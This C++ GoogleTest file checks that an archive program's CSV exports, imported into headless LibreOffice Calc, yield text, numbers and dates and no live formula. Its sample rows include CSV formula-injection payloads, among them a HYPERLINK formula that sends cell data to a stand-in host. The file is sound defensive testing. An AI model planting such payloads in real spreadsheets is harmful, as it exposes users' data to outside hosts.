// The CSV exports as a real spreadsheet reads them: LibreOffice Calc, headless, imports the file
// with the CSV filter as a user's Text Import would (';' or ',', UTF-8, Russian or English
// locale, nothing else set) and saves it as flat OpenDocument XML, whose cells say what Calc made
// of each field: text, number, date, or a formula.
#include "ArchiveExport.h"
#include "ArchiveTestSupport.h"
#include "ProgramRun.h"

#include <QDir>
#include <QFile>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QUrl>
#include <QXmlStreamReader>

#include <gtest/gtest.h>

using namespace archive;

namespace {

struct Cell {
    QString type;     // office:value-type: string, float, date, time, percentage, boolean, currency; empty: none
    QString formula;  // table:formula, empty when the cell holds no formula
    QString value;    // office:value, office:date-value or office:string-value, else the shown text
};

using Sheet = std::vector<std::vector<Cell>>;

// The first table of a flat ODS file.
Sheet ReadFods(const QString& path)
{
    QFile f(path);
    Sheet sheet;
    if (!f.open(QIODevice::ReadOnly))
        return sheet;
    QXmlStreamReader xml(&f);
    bool inTable = false;
    while (!xml.atEnd()) {
        xml.readNext();
        if (xml.isEndElement() && xml.qualifiedName() == u"table:table")
            break;
        if (!xml.isStartElement())
            continue;
        const QStringView name = xml.qualifiedName();
        if (name == u"table:table") {
            inTable = true;
        } else if (inTable && name == u"table:table-row") {
            sheet.emplace_back();
        } else if (inTable && (name == u"table:table-cell" || name == u"table:covered-table-cell") && !sheet.empty()) {
            const QXmlStreamAttributes a = xml.attributes();
            Cell c;
            c.type = a.value(QLatin1String("office:value-type")).toString();
            c.formula = a.value(QLatin1String("table:formula")).toString();
            for (const char* attr : {"office:value", "office:date-value", "office:time-value", "office:boolean-value",
                                     "office:string-value"})
                if (a.hasAttribute(QLatin1String(attr))) {
                    c.value = a.value(QLatin1String(attr)).toString();
                    break;
                }
            const int repeat = std::max(1, a.value(QLatin1String("table:number-columns-repeated")).toInt());
            QString shown;
            while (!(xml.isEndElement() && xml.qualifiedName() == name) && !xml.atEnd()) {
                xml.readNext();
                if (xml.isStartElement() && xml.qualifiedName() == u"text:p")
                    shown += xml.readElementText(QXmlStreamReader::IncludeChildElements);
            }
            if (c.value.isEmpty())
                c.value = shown;
            // Calc writes the empty columns up to its last one as one repeated cell.
            for (int i = 0; i < std::min(repeat, 64); ++i)
                sheet.back().push_back(c);
        }
    }
    return sheet;
}

class SpreadsheetReadTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        soffice_ = QStandardPaths::findExecutable(QStringLiteral("soffice"));
        if (soffice_.isEmpty())
            GTEST_SKIP() << "soffice (Debian package libreoffice-calc-nogui) is not there: bash scripts/deps.sh office";
    }

    // The CSV bytes as Calc reads them with the filter options (separator, text delimiter,
    // character set 76 = UTF-8, first line, column formats: none, locale).
    Sheet Import(const QByteArray& csv, const QString& options)
    {
        const QString in = dir_.filePath(QStringLiteral("export.csv"));
        QFile f(in);
        EXPECT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
        f.write(csv);
        f.close();
        QFile::remove(dir_.filePath(QStringLiteral("export.fods")));
        // A profile of its own: no user's settings, and no other Calc running is reused.
        const QString profile = QUrl::fromLocalFile(dir_.filePath(QStringLiteral("profile"))).toString();
        const ProgramRun r = runProgram(soffice_,
                                        {QStringLiteral("-env:UserInstallation=") + profile, QStringLiteral("--headless"),
                                         QStringLiteral("--norestore"), QStringLiteral("--infilter=CSV:") + options,
                                         QStringLiteral("--convert-to"), QStringLiteral("fods"), QStringLiteral("--outdir"),
                                         dir_.path(), in},
                                        120000);
        EXPECT_EQ(r.exit, 0) << r.err.toStdString();
        const Sheet sheet = ReadFods(dir_.filePath(QStringLiteral("export.fods")));
        EXPECT_FALSE(sheet.empty()) << "soffice wrote no readable sheet: " << r.out.toStdString() << r.err.toStdString();
        return sheet;
    }

    QTemporaryDir dir_;
    QString soffice_;
};

// Rows a careless or hostile operator could type, with values of every form a journal holds.
std::vector<ArchiveRow> Rows()
{
    QStringList captions = archivetest::Captions();
    captions[7] = QStringLiteral("Экстракт,%");
    const QStringList samples = {
        QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1;\"y\")"),
        QStringLiteral("=1+1"),
        QStringLiteral("0012"),
        QStringLiteral("-x"),
        QStringLiteral("@SUM(1)"),
        QStringLiteral("+7"),
        QStringLiteral("1 янв"),
        QStringLiteral("ИСТИНА"),
        QStringLiteral("Пиво \"Светлое\"; 4,5%"),
    };
    std::vector<ArchiveRow> rows;
    for (int i = 0; i < samples.size(); ++i) {
        QStringList cells(kCellCount);
        cells[0] = samples[i];
        cells[1] = QStringLiteral("02.01.2027");
        cells[2] = QStringLiteral("22:22:%1").arg(i + 10);
        cells[3] = QStringLiteral("1");
        cells[4] = QStringLiteral("-1,25");
        cells[5] = QStringLiteral("4,50");
        cells[6] = QStringLiteral("1,50000000E+10");
        cells[8] = QStringLiteral("0,99820");
        ArchiveRow r = RowFromCells(cells, captions, QStringLiteral("Линия 1"), QStringLiteral("h"), QStringLiteral("j"));
        r.device = 3;
        rows.push_back(std::move(r));
    }
    return rows;
}

int Column(const Sheet& sheet, const QString& caption)
{
    for (int c = 0; c < int(sheet[0].size()); ++c)
        if (sheet[0][std::size_t(c)].value == caption)
            return c;
    ADD_FAILURE() << "no column " << caption.toStdString();
    return 0;
}

}  // namespace

TEST_F(SpreadsheetReadTest, RussianCsvGivesTextNumbersAndDatesAndNoLiveFormula)
{
    const std::vector<ArchiveRow> rows = Rows();
    const Sheet sheet = Import(FormatCsv(rows, CsvStyle::Russian), QStringLiteral("59,34,76,1,,1049"));
    ASSERT_EQ(sheet.size(), rows.size() + 1);
    const int key = Column(sheet, QStringLiteral("Ключ"));
    const int station = Column(sheet, QStringLiteral("Станция"));
    const int device = Column(sheet, QStringLiteral("Прибор"));
    const int sample = Column(sheet, QStringLiteral("Проба"));
    const int at = Column(sheet, QStringLiteral("Дата и время"));
    const int calibration = Column(sheet, QStringLiteral("Градуировка"));
    const int temperature = Column(sheet, QStringLiteral("Темпер.,°С"));
    const int alcohol = Column(sheet, QStringLiteral("Спирт,%"));
    const int extract = Column(sheet, QStringLiteral("Экстракт,%"));
    const int density = Column(sheet, QStringLiteral("Плотность"));
    // What a formula cell may hold: one text constant, computing nothing.
    static const QRegularExpression kConstant(QStringLiteral("^of:=\"([^\"]|\"\")*\"$"));
    const QStringList shown = {
        QStringLiteral("'=HYPERLINK(\"http://x.example/?\"&A1;\"y\")"),
        QStringLiteral("'=1+1"),
        QStringLiteral("0012"),
        QStringLiteral("'-x"),
        QStringLiteral("'@SUM(1)"),
        QStringLiteral("'+7"),
        QStringLiteral("1 янв"),
        QStringLiteral("ИСТИНА"),
        QStringLiteral("Пиво \"Светлое\"; 4,5%"),
    };
    for (std::size_t i = 0; i < rows.size(); ++i) {
        const std::vector<Cell>& line = sheet[i + 1];
        SCOPED_TRACE(rows[i].sample.toStdString());
        for (const Cell& c : line)
            if (!c.formula.isEmpty())
                EXPECT_TRUE(kConstant.match(c.formula).hasMatch()) << "a live formula: " << c.formula.toStdString();
        auto text = [&](int col, const QString& expected) {
            EXPECT_EQ(line[std::size_t(col)].type, QStringLiteral("string")) << col;
            EXPECT_EQ(line[std::size_t(col)].value, expected) << col;
        };
        auto number = [&](int col, const QString& expected) {
            EXPECT_EQ(line[std::size_t(col)].type, QStringLiteral("float")) << col;
            EXPECT_EQ(line[std::size_t(col)].value, expected) << col;
        };
        text(sample, shown[int(i)]);
        text(key, rows[i].key);
        text(station, QStringLiteral("Линия 1"));
        text(calibration, QStringLiteral("1"));
        number(device, QStringLiteral("3"));
        number(temperature, QStringLiteral("-1.25"));
        number(alcohol, QStringLiteral("4.5"));
        number(extract, QStringLiteral("15000000000"));
        number(density, QStringLiteral("0.9982"));
        EXPECT_EQ(line[std::size_t(at)].type, QStringLiteral("date"));
        EXPECT_EQ(line[std::size_t(at)].value, QStringLiteral("2027-01-02T22:22:%1").arg(i + 10));
    }
}

TEST_F(SpreadsheetReadTest, CCsvGivesNoLiveFormulaAndNumbersAsNumbers)
{
    const std::vector<ArchiveRow> rows = Rows();
    for (const bool longForm : {false, true}) {
        SCOPED_TRACE(longForm ? "long" : "wide");
        const Sheet sheet = Import(longForm ? FormatCsvLong(rows) : FormatCsv(rows, CsvStyle::C),
                                   QStringLiteral("44,34,76,1,,1033"));
        ASSERT_GT(sheet.size(), rows.size());
        const int sample = Column(sheet, longForm ? QStringLiteral("sample") : QStringLiteral("Проба"));
        const int value = longForm ? Column(sheet, QStringLiteral("value")) : Column(sheet, QStringLiteral("Темпер.,°С"));
        for (std::size_t i = 1; i < sheet.size(); ++i) {
            const std::vector<Cell>& line = sheet[i];
            for (const Cell& c : line)
                EXPECT_TRUE(c.formula.isEmpty()) << "a formula: " << c.formula.toStdString();
            if (line[std::size_t(sample)].value.startsWith(u'\''))
                EXPECT_EQ(line[std::size_t(sample)].type, QStringLiteral("string"));
            EXPECT_EQ(line[std::size_t(value)].type, QStringLiteral("float")) << i;
        }
        // The first value of the first row: the temperature, a negative number.
        EXPECT_EQ(sheet[1][std::size_t(value)].value, QStringLiteral("-1.25"));
    }
}
